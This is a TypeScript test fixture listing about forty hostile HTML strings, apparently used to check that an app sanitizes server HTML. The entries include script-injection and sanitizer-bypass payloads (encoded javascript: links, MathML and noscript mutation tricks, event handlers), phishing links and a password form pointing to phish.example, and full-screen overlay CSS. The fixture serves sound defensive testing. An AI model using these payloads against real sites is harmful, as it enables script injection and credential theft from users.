/**
 * Server HTML written to break out: each entry tries to run script (it would set `window.__pwned`), to navigate
 * the app away, or to paint outside the box it is given.
 */
const RUN = 'window.__pwned=1'
/**
 * The two image-map entries need a picture that really loads, because an area can be clicked only
 * where its image is drawn. Width, height and the rect coords all say 108, so the area covers the
 * whole picture and a click anywhere on it follows the link; change one of these numbers and the
 * others must follow. The path has no host, so it resolves against whatever origin serves the
 * page. The entries with an error handler do the opposite and name a source that is meant to fail,
 * since their handler runs only on a failed load.
 */
const PICTURE = '/quor/resource/icons/logo2-108.png'

/**
 * RUN is pasted into double-quoted attributes and, in the noscript entry, into an unquoted one, so
 * it must stay free of quotes, spaces and angle brackets. The iframe entries write to parent
 * because their code runs in the frame's own window. Some links spell one scheme in several ways:
 * &#106;avascript turns into javascript when the HTML is parsed, and a URL parser drops the tab in
 * java&#x09;script, so matching the raw text finds neither. The doubled backslash in pos\\ition
 * leaves one in the string, which CSS reads as an escaped i, giving position.
 */
export const HOSTILE_HTML: [name: string, html: string][] = [
  ['a script element', `<p>正文</p><script>${RUN}</script>`],
  ['an image error handler', `<img src="/missing.png" onerror="${RUN}">`],
  ['an SVG load handler', `<svg onload="${RUN}"><circle r="10"/></svg>`],
  ['a script inside SVG', `<svg><script>${RUN}</script></svg>`],
  ['an SVG link', `<svg width="200" height="40"><a href="javascript:${RUN}"><text y="20">点我</text></a></svg>`],
  ['an SVG animation that sets a link', `<svg><a><animate attributeName="href" to="javascript:${RUN}"/><text y="20">点我</text></a></svg>`],
  ['MathML hiding markup in a style', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`],
  ['a MathML link', `<math href="javascript:${RUN}"><mi>点我</mi></math>`],
  ['an iframe srcdoc', `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`],
  ['an iframe with a script address', `<iframe src="javascript:parent.__pwned=1"></iframe>`],
  ['a script link', `<a href="javascript:${RUN}">点我</a>`],
  ['an entity-encoded script link', `<a href="&#106;avascript:${RUN}">点我</a>`],
  ['a hex-entity script link with an encoded colon', `<a href="&#x6A;&#x61;vascript&colon;${RUN}">点我</a>`],
  ['a script link split by a tab', `<a href="java&#x09;script:${RUN}">点我</a>`],
  ['a data: HTML link', `<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">点我</a>`],
  ['a base64 data: link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>`],
  ['a protocol-relative link', `<a href="//phish.example/login">点我</a>`],
  ['a link that targets the top frame', `<a href="https://phish.example/login" target="_top">点我</a>`],
  [
    'an image-map area to an outside site',
    `<img src="${PICTURE}" usemap="#m1" width="108" height="108"><map name="m1"><area shape="rect" coords="0,0,108,108" href="https://phish.example/login"></map>`,
  ],
  [
    'an image-map area with a script address',
    `<img src="${PICTURE}" usemap="#m2" width="108" height="108"><map name="m2"><area shape="rect" coords="0,0,108,108" href="javascript:${RUN}"></map>`,
  ],
  ['a sign-in form', `<form action="https://phish.example/login"><input name="password"><button>登录</button></form>`],
  ['a button with a form action', `<form><button formaction="javascript:${RUN}">提交</button></form>`],
  [
    'a fixed full-screen cover',
    `<div style="position:fixed;inset:0;width:100vw;height:100vh;background:#fff;z-index:99999">登录已过期 <a href="https://phish.example/login">重新登录</a></div>`,
  ],
  ['a fixed cover with an escaped property name', `<div style="pos\\ition:fixed;inset:0;background:red;z-index:99999">x</div>`],
  ['a fixed cover in capitals with !important', `<div style="POSITION: FIXED !important; top:0; left:0; width:100vw; height:100vh; background:red">x</div>`],
  ['a sticky header', `<div style="position:sticky;top:0;z-index:9999;background:red;height:60px">x</div>`],
  ['an absolute block far outside', `<div style="position:absolute;top:-2000px;left:-2000px;width:5000px;height:5000px;background:red"></div>`],
  ['a negative margin pulling content above', `<div style="margin-top:-600px;height:500px;background:red">x</div>`],
  ['a transform that scales over the page', `<div style="transform:translateY(-400px) scale(6);background:red">x</div>`],
  ['a script address in a background', `<div style="background:url(javascript:${RUN})">x</div>`],
  ['a style sheet that hides the app', `<style>body{display:none}</style><p>x</p>`],
  ['an outside style sheet', `<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>`],
  ['a refresh to an outside site', `<meta http-equiv="refresh" content="0;url=https://phish.example/"><p>x</p>`],
  ['a base address for later links', `<base href="https://phish.example/"><a href="login">点我</a>`],
  ['an object with a script address', `<object data="javascript:${RUN}"></object>`],
  ['an embedded SVG document', `<embed src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">`],
  ['a details toggle handler', `<details open ontoggle="${RUN}"><summary>x</summary>y</details>`],
  ['a noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['a template holding a handler', `<template><img src=x onerror="${RUN}"></template><p>x</p>`],
  ['a video source error handler', `<video><source src="/missing.webm" onerror="${RUN}"></video>`],
]
